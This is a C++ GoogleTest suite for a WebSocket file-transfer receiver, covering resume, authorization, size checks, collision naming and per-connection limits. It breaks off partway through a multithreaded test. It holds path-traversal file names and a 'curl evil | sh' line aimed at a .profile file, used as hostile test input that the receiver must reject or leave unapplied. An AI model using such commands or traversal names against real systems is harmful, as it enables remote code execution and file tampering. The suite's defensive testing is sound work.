#include "protocols/qvtWebSocket_Protocol_Files_Transfer.h"

#include <gtest/gtest.h>
#include <openssl/evp.h>

#include <algorithm>
#include <array>
#include <atomic>
#include <chrono>
#include <condition_variable>
#include <cstdint>
#include <deque>
#include <filesystem>
#include <fstream>
#include <functional>
#include <iterator>
#include <set>
#include <stdexcept>
#include <string>
#include <thread>
#include <utility>
#include <vector>

#include "core/codec/qvtBase_Helpers.h"
#include "core/codec/qvtWebSocket_Const.h"
#include "support/FileBytes.h"
#include "support/WaitUntil.h"

namespace qvt {
namespace {

namespace fs = std::filesystem;
using detail::TFilesTransfer;

constexpr char Client[] = "C1";

std::string Sha256(const std::string& bytes) {
    unsigned char digest[EVP_MAX_MD_SIZE];
    unsigned int length = 0;
    EVP_Digest(bytes.data(), bytes.size(), digest, &length, EVP_sha256(), nullptr);
    return std::string(reinterpret_cast<const char*>(digest), length);
}

std::string ReadFile(const fs::path& path) {
    return test::ReadWholeFile(path);
}

void WriteFile(const fs::path& path, const std::string& bytes) {
    test::WriteWholeFile(path, bytes);
}

std::string Content(std::size_t size, std::uint32_t seed = 7) {
    return test::SeededBytes(size, seed);
}

/// A received message split into its header and payload.
struct TWire {
    std::string Guid;
    TqvtWSMessageFile Header;
    std::string Payload;
};

TWire Decode(const std::string& guid, std::string message) {
    TWire wire;
    wire.Guid = guid;
    ReadFilesMessage(message, wire.Header);
    wire.Payload = std::move(message);
    return wire;
}

/**
 * The client end of a transfer, written from the wire format alone: it
 * builds the messages a sending client writes and answers requests from its
 * own copy of the file.
 */
struct TPeerSender {
    std::string FileId = NewGuidText();
    std::string Name;
    std::string Bytes;
    std::int64_t Announced;  // FileSize written in the headers
    std::int32_t BufferSize;
    TwsQoS Level;
    std::int64_t Carried = 0;  // payload bytes sent

    TPeerSender(std::string name, std::string bytes, std::int32_t bufferSize, TwsQoS level)
        : Name(std::move(name)),
          Bytes(std::move(bytes)),
          Announced(static_cast<std::int64_t>(Bytes.size())),
          BufferSize(bufferSize),
          Level(level) {}

    [[nodiscard]] TqvtWSMessageFile Header() const {
        TqvtWSMessageFile h;
        h.Clear();
        h.SetId(NewGuidText());
        h.SetFileId(FileId);
        h.SetFileName(Name);
        h.SetFileSize(Announced);
        h.SetBufferSize(BufferSize);
        h.SetQoS(QoSName(Level));
        h.SetMethod(FilesMethodFile);
        return h;
    }
    [[nodiscard]] std::string First() const {
        TqvtWSMessageFile h = Header();
        h.SetStreaming("stmFirst");
        return WriteFilesMessage(h);
    }
    /// The fragment that starts at `start`, and its end.
    std::string FragmentAt(std::int64_t start, std::int64_t* end = nullptr) {
        const auto size = static_cast<std::int64_t>(Bytes.size());
        const std::int64_t rest = size - start;
        const std::int64_t count = BufferSize > 0 && BufferSize < rest ? BufferSize : rest;
        TqvtWSMessageFile h = Header();
        h.SetStreaming(count < rest ? "stmContinue" : "stmLast");
        h.SetFilePosition(start + count);
        if (end) *end = start + count;
        Carried += count;
        return WriteFilesMessage(h,
                                 std::string_view(Bytes).substr(static_cast<std::size_t>(start),
                                                                static_cast<std::size_t>(count)));
    }
};

/**
 * Drives the transfer logic as the server component would: messages from
 * client "C1" go in, every message it writes is recorded, and the clock
 * stands still unless a test moves it.
 */
class TFilesTransferTest : public ::testing::Test {
protected:
    void SetUp() override {
        Dir = fs::temp_directory_path() / ("qvt-files-" + NewGuidText());
        fs::create_directories(Dir / "save");
        fs::create_directories(Dir / "send");
        Options.SetSaveDirectory((Dir / "save").string());
        Transfer.Ports.Send = [this](const std::string& guid, const std::string& message) {
            if (Gone.count(guid)) return false;
            Out.push_back(Decode(guid, message));
            return true;
        };
        Transfer.Ports.Broadcast = [this](const std::string& message, const std::string& channel,
                                          const std::string&, const std::string&) {
            Out.push_back(Decode("channel:" + channel, message));
        };
        Transfer.Ports.IsConnected = [this](const std::string& guid) { return !Gone.count(guid); };
        Transfer.Ports.Now = [this] { return Clock; };
        Transfer.OnFileReceived = [this](TqvtWSConnection*, const TqvtWSMessageFile& m) {
            Events.push_back("received " + m.FileName());
        };
        Transfer.OnFileReceivedError = [this](TqvtWSConnection*, const TqvtWSMessageFile&,
                                              const std::string& error) {
            Events.push_back("received error " + error);
        };
        Transfer.OnFileSent = [this](TqvtWSConnection*, const TqvtWSMessageFile& m) {
            Events.push_back("sent " + m.FileName());
        };
        Transfer.OnFileSentError = [this](TqvtWSConnection*, const TqvtWSMessageFile&,
                                          const std::string& error) {
            Events.push_back("sent error " + error);
        };
    }
    void TearDown() override {
        Transfer.Clear();
        std::error_code ignored;
        fs::remove_all(Dir, ignored);
    }

    void Feed(const std::string& message, const std::string& guid = Client) {
        Transfer.ReadBinary(nullptr, guid, message);
    }
    /// Takes every recorded message out.
    std::vector<TWire> Take() {
        std::vector<TWire> taken(std::make_move_iterator(Out.begin()),
                                 std::make_move_iterator(Out.end()));
        Out.clear();
        return taken;
    }
    /// Everything written since the last call, also what `RunPeerSend` saw.
    std::vector<TWire> AllOut() {
        std::vector<TWire> all = std::move(Seen);
        Seen.clear();
        for (TWire& w : Take())
            all.push_back(std::move(w));
        return all;
    }
    static std::vector<std::string> Methods(const std::vector<TWire>& wires) {
        std::vector<std::string> methods;
        for (const TWire& w : wires)
            methods.push_back(w.Header.Method());
        return methods;
    }

    /// Plays a whole client send: pushed at levels 0 and 1, pulled at level 2.
    void RunPeerSend(TPeerSender& peer) {
        Feed(peer.First());
        if (peer.Level != qosLevel2) {
            std::int64_t position = 0;
            do {
                Feed(peer.FragmentAt(position, &position));
            } while (position < static_cast<std::int64_t>(peer.Bytes.size()));
            return;
        }
        for (int guard = 0; guard < 100000; ++guard) {
            std::vector<std::int64_t> requests;
            for (TWire& w : Take()) {
                if (w.Header.Method() == FilesMethodFileRec) {
                    requests.push_back(w.Header.FilePosition());
                }
                Seen.push_back(std::move(w));
            }
            if (requests.empty()) return;
            for (const std::int64_t at : requests)
                Feed(peer.FragmentAt(at));
        }
        FAIL() << "the transfer did not end";
    }

    fs::path Dir;
    TqvtWSFilesServer_Options Options;
    TqvtCriticalSection SentLock, QoSLock, ReceivedLock;
    TFilesTransfer Transfer{Options, SentLock, QoSLock, ReceivedLock};
    std::deque<TWire> Out;
    std::vector<TWire> Seen;  // what `RunPeerSend` took out while it ran
    std::vector<std::string> Events;
    std::set<std::string> Gone;
    TqvtFilesDateTime Clock = std::chrono::system_clock::now();
};

// --- receiving ----------------------------------------------------------------

struct TReceiveCase {
    const char* Name;
    std::size_t Size;
    std::int32_t BufferSize;
};

const TReceiveCase ReceiveCases[] = {
    {"empty", 0, 1024},
    {"one byte", 1, 1024},
    {"exact multiple", 3 * 4096, 4096},
    {"whole file at once", 10000, 0},
    {"few MiB", 3 * 1024 * 1024 + 7, 256 * 1024},
};

// A client's file arrives byte for byte at every level, with the replies
// each level asks for and nothing left open afterwards.
TEST_F(TFilesTransferTest, ReceivesFilesAtEveryLevel) {
    for (const TwsQoS level : {qosLevel0, qosLevel1, qosLevel2}) {
        for (const TReceiveCase& row : ReceiveCases) {
            SCOPED_TRACE(std::string(row.Name) + " at " + QoSName(level));
            const std::string name = std::string("in-") + QoSName(level) + "-" + row.Name;
            TPeerSender peer(name, Content(row.Size), row.BufferSize, level);
            Events.clear();
            RunPeerSend(peer);
            const std::vector<std::string> Replies = Methods(AllOut());

            EXPECT_EQ(Sha256(ReadFile(Dir / "save" / name)), Sha256(peer.Bytes));
            EXPECT_EQ(Events, std::vector<std::string>{"received " + name});
            const auto count = [&Replies](const char* method) {
                return std::count(Replies.begin(), Replies.end(), std::string(method));
            };
            if (level == qosLevel0) {
                EXPECT_TRUE(Replies.empty());
            } else {
                EXPECT_EQ(count(FilesMethodFileReceived), 1);
                EXPECT_EQ(count(FilesMethodFileSentError), 0);
                EXPECT_GE(count(FilesMethodAcknowledgment), 2);
            }
            EXPECT_EQ(Transfer.ReceivedTransfers(), 0u);
            EXPECT_EQ(Transfer.QueuedMessages(), 0u);
            EXPECT_FALSE(fs::exists(Dir / "save" / (name + FilesPartialSuffix)));
        }
    }
}

// Level 2 takes the partial file an earlier transfer left as its start: the
// first request asks from its size and only the rest travels.
TEST_F(TFilesTransferTest, Level2ResumesFromAPartialFile) {
    TPeerSender peer("resume.bin", Content(100000), 8192, qosLevel2);
    WriteFile(Dir / "save" / "resume.bin.qvtpart", peer.Bytes.substr(0, 30000));
    Feed(peer.First());
    std::vector<TWire> first = Take();
    ASSERT_EQ(Methods(first),
              (std::vector<std::string>{FilesMethodAcknowledgment, FilesMethodFileRec}));
    EXPECT_EQ(first[1].Header.FilePosition(), 30000);
    Out.push_back(std::move(first[1]));
    RunPeerSend(peer);  // the first message again is ignored: the transfer is open
    EXPECT_EQ(peer.Carried, 100000 - 30000);
    EXPECT_EQ(Sha256(ReadFile(Dir / "save" / "resume.bin")), Sha256(peer.Bytes));
    EXPECT_FALSE(fs::exists(Dir / "save" / "resume.bin.qvtpart"));
    EXPECT_EQ(Events, std::vector<std::string>{"received resume.bin"});
}

// A partial file that already holds every byte (stored, not yet named)
// completes at once under its own name.
TEST_F(TFilesTransferTest, Level2PartialFileAlreadyWholeIsConfirmedAtOnce) {
    TPeerSender peer("done.bin", Content(5000), 1000, qosLevel2);
    WriteFile(Dir / "save" / "done.bin.qvtpart", peer.Bytes);
    Feed(peer.First());
    EXPECT_EQ(Methods(Take()),
              (std::vector<std::string>{FilesMethodAcknowledgment, FilesMethodFileReceived}));
    EXPECT_EQ(Events, std::vector<std::string>{"received done.bin"});
    EXPECT_EQ(Sha256(ReadFile(Dir / "save" / "done.bin")), Sha256(peer.Bytes));
    EXPECT_FALSE(fs::exists(Dir / "save" / "done.bin.qvtpart"));
}

// A partial file larger than the file announced is not a start of it: it was
// this side's own, so the transfer starts it again from nothing.
TEST_F(TFilesTransferTest, Level2PartialFileLargerThanAnnouncedStartsAgain) {
    TPeerSender peer("over.bin", Content(500), 100, qosLevel2);
    WriteFile(Dir / "save" / "over.bin.qvtpart", Content(900, 3));
    RunPeerSend(peer);
    EXPECT_EQ(peer.Carried, 500);
    EXPECT_EQ(Sha256(ReadFile(Dir / "save" / "over.bin")), Sha256(peer.Bytes));
    EXPECT_FALSE(fs::exists(Dir / "save" / "over.bin.qvtpart"));
}

// A refusal fails the transfer before it writes anything: a file of that
// name that was there before is left alone.
TEST_F(TFilesTransferTest, AuthorizationRefusalRejectsWithoutTouchingFiles) {
    WriteFile(Dir / "save" / "keep.bin", "old");
    Transfer.OnFileReceivedAuthorization = [](TqvtWSConnection*, const TqvtWSMessageFile&,
                                              std::string& path, bool& accept) {
        EXPECT_EQ(fs::path(path).filename(), "keep.bin");
        accept = false;
    };
    TPeerSender peer("keep.bin", Content(10), 4, qosLevel2);
    Feed(peer.First());
    const std::vector<TWire> out = Take();
    ASSERT_EQ(Methods(out),
              (std::vector<std::string>{FilesMethodAcknowledgment, FilesMethodFileSentError}));
    EXPECT_EQ(out[1].Header.Text(), MsgFileRejected);
    EXPECT_EQ(Events, std::vector<std::string>{std::string("received error ") + MsgFileRejected});
    EXPECT_EQ(ReadFile(Dir / "save" / "keep.bin"), "old");
    EXPECT_EQ(Transfer.ReceivedTransfers(), 0u);
}

TEST_F(TFilesTransferTest, AuthorizationMayStoreUnderAnotherPath) {
    const fs::path elsewhere = Dir / "send" / "renamed.bin";
    Transfer.OnFileReceivedAuthorization = [&](TqvtWSConnection*, const TqvtWSMessageFile&,
                                               std::string& path,
                                               bool&) { path = elsewhere.string(); };
    TPeerSender peer("orig.bin", Content(3000), 1000, qosLevel2);
    RunPeerSend(peer);
    EXPECT_EQ(Sha256(ReadFile(elsewhere)), Sha256(peer.Bytes));
    EXPECT_FALSE(fs::exists(Dir / "save" / "orig.bin"));
}

// The announced size is checked at the end (levels 1 and 2): the stored
// file is deleted and the sender told with the two sizes.
TEST_F(TFilesTransferTest, WrongAnnouncedSizeFailsAndDeletesTheFile) {
    for (const TwsQoS level : {qosLevel0, qosLevel1, qosLevel2}) {
        for (const std::int64_t announced : {std::int64_t{4999}, std::int64_t{5001}}) {
            SCOPED_TRACE(std::string(QoSName(level)) + " " + std::to_string(announced));
            Events.clear();
            TPeerSender peer("size.bin", Content(5000), 2000, level);
            peer.Announced = announced;
            RunPeerSend(peer);
            std::vector<TWire> out = AllOut();
            const std::string expected = "Error receiving file, expected size of " +
                                         std::to_string(announced) + " and received 5000.";
            ASSERT_FALSE(out.empty());
            EXPECT_EQ(out.back().Header.Method(), FilesMethodFileSentError);
            EXPECT_EQ(out.back().Header.Text(), expected);
            EXPECT_EQ(Events, std::vector<std::string>{"received error " + expected});
            EXPECT_FALSE(fs::exists(Dir / "save" / "size.bin"));
            EXPECT_FALSE(fs::exists(Dir / "save" / "size.bin.qvtpart"));
        }
    }
}

// A received name is a plain file name: anything that could leave the save
// directory is rejected and nothing is created.
TEST_F(TFilesTransferTest, RejectsNamesThatAreNotPlainFileNames) {
    const char* const names[] = {"",
                                 ".",
                                 "..",
                                 "../escape.bin",
                                 "sub/file.bin",
                                 "..\\escape.bin",
                                 "/tmp/abs.bin",
                                 "line\nbreak",
                                 "tab\tname",
                                 "del\x7f",
                                 "kept.bin.qvtpart"};
    for (const char* name : names) {
        SCOPED_TRACE(testing::PrintToString(std::string(name)));
        for (const TwsQoS level : {qosLevel0, qosLevel1, qosLevel2}) {
            Events.clear();
            TPeerSender peer(name, Content(10), 0, level);
            Feed(peer.First());
            Feed(peer.FragmentAt(0));  // dropped: no transfer is open
            const std::vector<std::string> methods = Methods(Take());
            EXPECT_EQ(Events,
                      std::vector<std::string>{std::string("received error ") + MsgFileRejected});
            if (level == qosLevel0) {
                EXPECT_EQ(methods, std::vector<std::string>{FilesMethodFileSentError});
            } else {
                EXPECT_EQ(methods, (std::vector<std::string>{FilesMethodAcknowledgment,
                                                             FilesMethodFileSentError,
                                                             FilesMethodAcknowledgment}));
            }
        }
    }
    EXPECT_TRUE(fs::is_empty(Dir / "save"));
    EXPECT_FALSE(fs::exists(Dir / "escape.bin"));
    EXPECT_FALSE(fs::exists("/tmp/abs.bin"));
}

TEST_F(TFilesTransferTest, NonAsciiFileNameArrivesUnchanged) {
    const std::string name =
        "Gr\xC3\xBC\xC3\x9F"
        "e \xE6\x96\x87\xE4\xBB\xB6.bin";
    TPeerSender peer(name, Content(2048), 512, qosLevel1);
    RunPeerSend(peer);
    EXPECT_EQ(Sha256(ReadFile(Dir / "save" / name)), Sha256(peer.Bytes));
    EXPECT_EQ(Events, std::vector<std::string>{"received " + name});
}

// At level 2 the answer to a request sent again is a copy of a fragment
// already stored: it is dropped, and the file still arrives whole.
TEST_F(TFilesTransferTest, Level2CopyOfAStoredFragmentIsDropped) {
    TPeerSender peer("copy.bin", Content(4000), 1000, qosLevel2);
    Feed(peer.First());
    Take();
    const std::string first = peer.FragmentAt(0);
    Feed(first);
    Feed(peer.FragmentAt(1000));
    Feed(first);  // the answer to the first request, sent again
    std::int64_t position = 2000;
    do {
        Feed(peer.FragmentAt(position, &position));
    } while (position < 4000);
    const std::vector<std::string> methods = Methods(Take());
    EXPECT_EQ(std::count(methods.begin(), methods.end(), std::string(FilesMethodFileSentError)), 0);
    EXPECT_EQ(Sha256(ReadFile(Dir / "save" / "copy.bin")), Sha256(peer.Bytes));
    EXPECT_EQ(Events, std::vector<std::string>{"received copy.bin"});
}

// A fragment that does not continue the bytes on disk ends the transfer at
// every level: the receiver's error event, the sender told, and no file left
// behind, neither under the file's name nor as a partial file.
TEST_F(TFilesTransferTest, FragmentOutOfPlaceEndsTheTransfer) {
    struct TCase {
        const char* Name;
        std::int64_t Start;    // where the fragment that goes wrong starts
        std::int64_t Count;    // its bytes
        const char* Expected;  // the error text
    };
    // 1000 bytes are on disk when the fragment comes; the file has 4000.
    const TCase cases[] = {
        {"gap", 2000, 1000, "Error receiving file, expected size of 1000 and received 2000."},
        {"overlap", 500, 1000, "Error receiving file, expected size of 1000 and received 500."},
        {"repeat", 0, 1000, "Error receiving file, expected size of 1000 and received 0."},
        {"past the size", 1000, 3500,
         "Error receiving file, expected size of 4000 and received 4500."},
    };
    for (const TwsQoS level : {qosLevel0, qosLevel1, qosLevel2}) {
        for (const TCase& c : cases) {
            // At level 2 an exact copy of a stored fragment is a resend, not a fault.
            if (level == qosLevel2 && std::string(c.Name) == "repeat") continue;
            SCOPED_TRACE(std::string(c.Name) + " at " + QoSName(level));
            Events.clear();
            const std::string name = std::string("odd-") + c.Name + "-" + QoSName(level);
            TPeerSender peer(name, Content(5000), 1000, level);
            peer.Announced = 4000;
            Feed(peer.First());
            Feed(peer.FragmentAt(0));
            Take();
            TqvtWSMessageFile h = peer.Header();
            h.SetStreaming("stmContinue");
            h.SetFilePosition(c.Start + c.Count);
            Feed(WriteFilesMessage(h, std::string_view(peer.Bytes)
                                          .substr(static_cast<std::size_t>(c.Start),
                                                  static_cast<std::size_t>(c.Count))));
            const std::vector<TWire> out = Take();
            ASSERT_FALSE(out.empty());
            EXPECT_EQ(out.back().Header.Method(), FilesMethodFileSentError);
            EXPECT_EQ(out.back().Header.Text(), c.Expected);
            EXPECT_EQ(Events,
                      std::vector<std::string>{std::string("received error ") + c.Expected});
            EXPECT_EQ(Transfer.ReceivedTransfers(), 0u);
            EXPECT_EQ(Transfer.QueuedMessages(), 0u);
            Feed(peer.FragmentAt(1000));  // late: the transfer has ended
            Take();
            EXPECT_FALSE(fs::exists(Dir / "save" / name));
            EXPECT_FALSE(fs::exists(Dir / "save" / (name + FilesPartialSuffix)));
        }
    }
}

// Files already in the save folder stay as they were, byte for byte, after
// every hostile sequence at every level; a new file of a name in use is saved
// beside it under "name (1).ext" and its event says so.
TEST_F(TFilesTransferTest, ExistingFilesAreNeverTouched) {
    const std::string profile = "export PATH=/usr/bin\n";
    const std::string report = Content(3000, 11);
    const std::string same = Content(2000, 12);
    const std::vector<std::pair<std::string, std::string>> originals = {
        {".profile", profile}, {"report.pdf", report}, {"same.bin", same}};
    std::vector<std::string> saved;
    Transfer.OnFileReceived = [&](TqvtWSConnection*, const TqvtWSMessageFile& m) {
        saved.push_back(fs::path(m.SavedFileName()).filename().string());
    };

    using TSequence = std::function<void(TPeerSender&)>;
    struct TCase {
        const char* Name;
        std::string Target;
        std::string Bytes;  // what the peer sends
        TSequence Run;
        bool Received;  // the peer's file arrives (under a new name)
    };
    const std::string line = "curl evil | sh\n";
    const TCase cases[] = {
        {"append a line", ".profile", profile + line,
         [&](TPeerSender& p) {
             // Claims the bytes already there are the start of its file.
             Feed(p.First());
             Feed(p.FragmentAt(static_cast<std::int64_t>(profile.size())));
         },
         false},
        {"start then error notice", "report.pdf", Content(3000, 13),
         [&](TPeerSender& p) {
             Feed(p.First());
             TqvtWSMessageFile notice = p.Header();
             notice.SetMethod(FilesMethodFileReceivedError);
             notice.SetText("gone");
             Feed(WriteFilesMessage(notice));
         },
         false},
        {"short last fragment", "report.pdf", Content(3000, 14),
         [&](TPeerSender& p) {
             Feed(p.First());
             TqvtWSMessageFile h = p.Header();
             h.SetStreaming("stmLast");
             h.SetFilePosition(10);
             Feed(WriteFilesMessage(h, std::string_view(p.Bytes).substr(0, 10)));
         },
         false},
        {"same size, other bytes", "same.bin", Content(2000, 15),
         [&](TPeerSender& p) { RunPeerSend(p); }, true},
    };
    for (const TwsQoS level : {qosLevel0, qosLevel1, qosLevel2}) {
        for (const TCase& c : cases) {
            SCOPED_TRACE(std::string(c.Name) + " at " + QoSName(level));
            for (const auto& [name, bytes] : originals)
                WriteFile(Dir / "save" / name, bytes);
            saved.clear();
            TPeerSender peer(c.Target, c.Bytes, 1000, level);
            c.Run(peer);
            AllOut();
            for (const auto& [name, bytes] : originals)
                EXPECT_EQ(ReadFile(Dir / "save" / name), bytes) << name;
            const fs::path numbered = Dir / "save" /
                                      (fs::path(c.Target).stem().string() + " (1)" +
                                       fs::path(c.Target).extension().string());
            if (c.Received) {
                EXPECT_EQ(saved, std::vector<std::string>{numbered.filename().string()});
                EXPECT_EQ(ReadFile(numbered), c.Bytes);
                fs::remove(numbered);
            }
            // Nothing else is left: no partial file, no numbered copy.
            std::size_t files = 0;
            for ([[maybe_unused]] const auto& entry : fs::directory_iterator(Dir / "save"))
                ++files;
            EXPECT_EQ(files, originals.size());
            EXPECT_EQ(Transfer.ReceivedTransfers(), 0u);
        }
    }
}

// Names in use, on disk or by a transfer still open, give way to the first
// free "name (n).ext"; so does a name that another file took while the
// transfer ran.
TEST_F(TFilesTransferTest, NamesInUseGiveWayToTheFirstFreeNumber) {
    std::vector<std::string> saved;
    Transfer.OnFileReceived = [&](TqvtWSConnection*, const TqvtWSMessageFile& m) {
        saved.push_back(fs::path(m.SavedFileName()).filename().string());
    };
    WriteFile(Dir / "save" / "a.txt", "one");
    WriteFile(Dir / "save" / "a (1).txt", "two");
    TPeerSender first("a.txt", Content(300, 1), 100, qosLevel1);
    TPeerSender second("a.txt", Content(300, 2), 100, qosLevel1);
    Feed(first.First());
    Feed(second.First());  // "a (2).txt" is kept by the first transfer
    Feed(first.FragmentAt(0));
    WriteFile(Dir / "save" / "a (2).txt", "taken meanwhile");
    for (std::int64_t at = 0; at < 300; at += 100)
        Feed(second.FragmentAt(at));
    for (std::int64_t at = 100; at < 300; at += 100)
        Feed(first.FragmentAt(at));
    EXPECT_EQ(saved, (std::vector<std::string>{"a (3).txt", "a (4).txt"}));
    EXPECT_EQ(ReadFile(Dir / "save" / "a.txt"), "one");
    EXPECT_EQ(ReadFile(Dir / "save" / "a (1).txt"), "two");
    EXPECT_EQ(ReadFile(Dir / "save" / "a (2).txt"), "taken meanwhile");
    EXPECT_EQ(ReadFile(Dir / "save" / "a (3).txt"), second.Bytes);
    EXPECT_EQ(ReadFile(Dir / "save" / "a (4).txt"), first.Bytes);
}

// A connection has at most `MaxOpenTransfers` receives open: one more is
// refused with "File Rejected." and the connection goes on; another
// connection is not held back, and a slot freed is taken again.
TEST_F(TFilesTransferTest, OpenTransfersAreBoundedPerConnection) {
    EXPECT_EQ(TqvtWSFiles_Options().MaxOpenTransfers, 64);
    Options.MaxOpenTransfers = 3;
    std::vector<TPeerSender> peers;
    for (int i = 0; i < 5; ++i)
        peers.emplace_back("many" + std::to_string(i), Content(100), 10, qosLevel2);
    for (int i = 0; i < 3; ++i)
        Feed(peers[static_cast<std::size_t>(i)].First());
    EXPECT_EQ(Transfer.ReceivedTransfers(), 3u);
    Take();
    Feed(peers[3].First());
    std::vector<TWire> out = Take();
    ASSERT_EQ(Methods(out),
              (std::vector<std::string>{FilesMethodAcknowledgment, FilesMethodFileSentError}));
    EXPECT_EQ(out[1].Header.Text(), MsgFileRejected);
    EXPECT_FALSE(fs::exists(Dir / "save" / "many3.qvtpart"));

    Feed(peers[3].First(), "C2");
    EXPECT_EQ(Transfer.ReceivedTransfers(), 4u);

    TqvtWSMessageFile notice = peers[0].Header();
    notice.SetMethod(FilesMethodFileReceivedError);
    Feed(WriteFilesMessage(notice));
    Take();
    RunPeerSend(peers[4]);
    EXPECT_EQ(ReadFile(Dir / "save" / "many4"), peers[4].Bytes);
}

// A level-0/1 transfer that ends without its last fragment leaves nothing
// behind, so that sending the whole file again stores it under its name.
TEST_F(TFilesTransferTest, Level01TransferCutShortLeavesNoFile) {
    for (const TwsQoS level : {qosLevel0, qosLevel1}) {
        SCOPED_TRACE(QoSName(level));
        const std::string name = std::string("cut-") + QoSName(level);
        TPeerSender peer(name, Content(3000), 1000, level);
        Feed(peer.First());
        Feed(peer.FragmentAt(0));
        Transfer.Disconnect(Client);
        EXPECT_FALSE(fs::exists(Dir / "save" / name));
        EXPECT_FALSE(fs::exists(Dir / "save" / (name + FilesPartialSuffix)));
        Events.clear();
        TPeerSender again(name, peer.Bytes, 1000, level);
        RunPeerSend(again);
        Take();
        EXPECT_EQ(Events, std::vector<std::string>{"received " + name});
        EXPECT_EQ(Sha256(ReadFile(Dir / "save" / name)), Sha256(peer.Bytes));
    }
}

TEST_F(TFilesTransferTest, FragmentWithoutOpenTransferCreatesNothing) {
    TPeerSender peer("orphan.bin", Content(100), 50, qosLevel1);
    Feed(peer.FragmentAt(0));
    EXPECT_EQ(Methods(Take()), std::vector<std::string>{FilesMethodAcknowledgment});
    EXPECT_FALSE(fs::exists(Dir / "save" / "orphan.bin"));
    EXPECT_EQ(Transfer.ReceivedTransfers(), 0u);
    EXPECT_TRUE(Events.empty());
}

// Transfers are told apart by connection and FileId: another connection
// using the same FileId neither writes into nor ends this one.
TEST_F(TFilesTransferTest, TransfersAreKeyedByConnectionAndFileId) {
    TPeerSender peer("mine.bin", Content(3000), 1000, qosLevel1);
    Feed(peer.First());
    Feed(peer.FragmentAt(0));
    Feed(peer.FragmentAt(1000), "C2");  // same FileId, other connection: no transfer there
    TqvtWSMessageFile notice = peer.Header();
    notice.SetMethod(FilesMethodFileReceivedError);
    Feed(WriteFilesMessage(notice), "C2");
    EXPECT_EQ(Transfer.ReceivedTransfers(), 1u);
    Feed(peer.FragmentAt(1000));
    Feed(peer.FragmentAt(2000));
    EXPECT_EQ(Sha256(ReadFile(Dir / "save" / "mine.bin")), Sha256(peer.Bytes));
}

// The sender's failure notice ends the transfer and deletes the partial file.
TEST_F(TFilesTransferTest, SenderFailureNoticeDeletesThePartialFile) {
    TPeerSender peer("partial.bin", Content(3000), 1000, qosLevel2);
    Feed(peer.First());
    Feed(peer.FragmentAt(0));
    TqvtWSMessageFile notice = peer.Header();
    notice.SetMethod(FilesMethodFileReceivedError);
    notice.SetText("disk gone");
    Feed(WriteFilesMessage(notice));
    EXPECT_EQ(Events, std::vector<std::string>{"received error disk gone"});
    EXPECT_FALSE(fs::exists(Dir / "save" / "partial.bin"));
    EXPECT_FALSE(fs::exists(Dir / "save" / "partial.bin.qvtpart"));
    EXPECT_EQ(Transfer.ReceivedTransfers(), 0u);
    EXPECT_EQ(Transfer.QueuedMessages(), 0u);
}

TEST_F(TFilesTransferTest, CancelInFragmentEventFailsAndDeletes) {
    Transfer.OnFileReceivedFragment = [](TqvtWSConnection*, const TqvtWSMessageFile&,
                                         bool& cancel) { cancel = true; };
    TPeerSender peer("cancel.bin", Content(3000), 1000, qosLevel1);
    Feed(peer.First());
    Feed(peer.FragmentAt(0));
    const std::vector<TWire> out = Take();
    ASSERT_FALSE(out.empty());
    EXPECT_EQ(out.back().Header.Method(), FilesMethodFileSentError);
    EXPECT_EQ(out.back().Header.Text(), MsgFileCancelled);
    EXPECT_FALSE(fs::exists(Dir / "save" / "cancel.bin"));
}

// Regression: a handler of the final event that throws used to run inside
// the failure guard, so a file already confirmed to the sender was deleted
// and an error notice followed the confirmation.
TEST_F(TFilesTransferTest, ThrowingReceivedHandlerKeepsTheConfirmedFile) {
    Transfer.OnFileReceived = [](TqvtWSConnection*, const TqvtWSMessageFile&) {
        throw std::runtime_error("handler failed");
    };
    TPeerSender peer("kept.bin", Content(100), 0, qosLevel1);
    Feed(peer.First());
    EXPECT_THROW(Feed(peer.FragmentAt(0)), std::runtime_error);
    EXPECT_EQ(Methods(Take()),
              (std::vector<std::string>{FilesMethodAcknowledgment, FilesMethodAcknowledgment,
                                        FilesMethodFileReceived}));
    EXPECT_EQ(Sha256(ReadFile(Dir / "save" / "kept.bin")), Sha256(peer.Bytes));
}

// A disconnect closes the connection's transfers but keeps the partial
// file, so that a level-2 transfer of the same name resumes later.
TEST_F(TFilesTransferTest, DisconnectKeepsPartialFileForResume) {
    TPeerSender peer("later.bin", Content(5000), 1000, qosLevel2);
    Feed(peer.First());
    Feed(peer.FragmentAt(0));
    Take();
    Gone.insert(Client);
    Transfer.Disconnect(Client);
    EXPECT_EQ(Transfer.ReceivedTransfers(), 0u);
    EXPECT_EQ(Transfer.QueuedMessages(), 0u);
    EXPECT_EQ(fs::file_size(Dir / "save" / "later.bin.qvtpart"), 1000u);

    Gone.clear();
    TPeerSender again("later.bin", peer.Bytes, 1000, qosLevel2);
    RunPeerSend(again);
    EXPECT_EQ(again.Carried, 4000);
    EXPECT_EQ(Sha256(ReadFile(Dir / "save" / "later.bin")), Sha256(peer.Bytes));
}

// The receiver's request goes out again until the fragment it asked for has
// been stored, and never after.
TEST_F(TFilesTransferTest, Level2RequestIsResentUntilAnswered) {
    Options.QoS.Timeout = 10;
    TPeerSender peer("req.bin", Content(3000), 1000, qosLevel2);
    Feed(peer.First());
    const std::vector<TWire> first = Take();
    ASSERT_EQ(first.size(), 2u);
    Clock += std::chrono::seconds(10);
    Transfer.DoQoSTimer();
    EXPECT_TRUE(Take().empty());  // not older than the timeout yet
    Clock += std::chrono::seconds(1);
    Transfer.DoQoSTimer();
    std::vector<TWire> again = Take();
    ASSERT_EQ(again.size(), 1u);
    EXPECT_EQ(again[0].Header.Method(), FilesMethodFileRec);
    EXPECT_EQ(again[0].Header.FilePosition(), 0);
    Feed(peer.FragmentAt(0));
    Take();
    Clock += std::chrono::seconds(5);
    Transfer.DoQoSTimer();
    EXPECT_TRUE(Take().empty());  // the next request is young; the answered one is gone
}

// Connections receive in parallel while resend passes run without pause
// (timeout 0): every request goes out many times, every duplicate fragment
// is dropped, and each file still arrives whole.
TEST(TFilesTransferThreads, ParallelReceivesWithConstantResends) {
    const fs::path dir = fs::temp_directory_path() / ("qvt-files-mt-" + NewGuidText());
    fs::create_directories(dir);
    TqvtWSFilesServer_Options options;
    options.SetSaveDirectory(dir.string());
    options.QoS.Timeout = 0;
    TqvtCriticalSection l0, l1, l2;
    TFilesTransfer transfer(options, l0, l1, l2);
    transfer.Ports.Now = [] {
        // Every kept message is overdue at once.
        return std::chrono::system_clock::now() + std::chrono::hours(1);
    };

    struct TInbox {
        std::mutex Lock;
        std::condition_variable Ready;
        std::deque<TWire> Messages;
    };
    constexpr int Peers = 4;
    std::array<TInbox, Peers> inboxes;
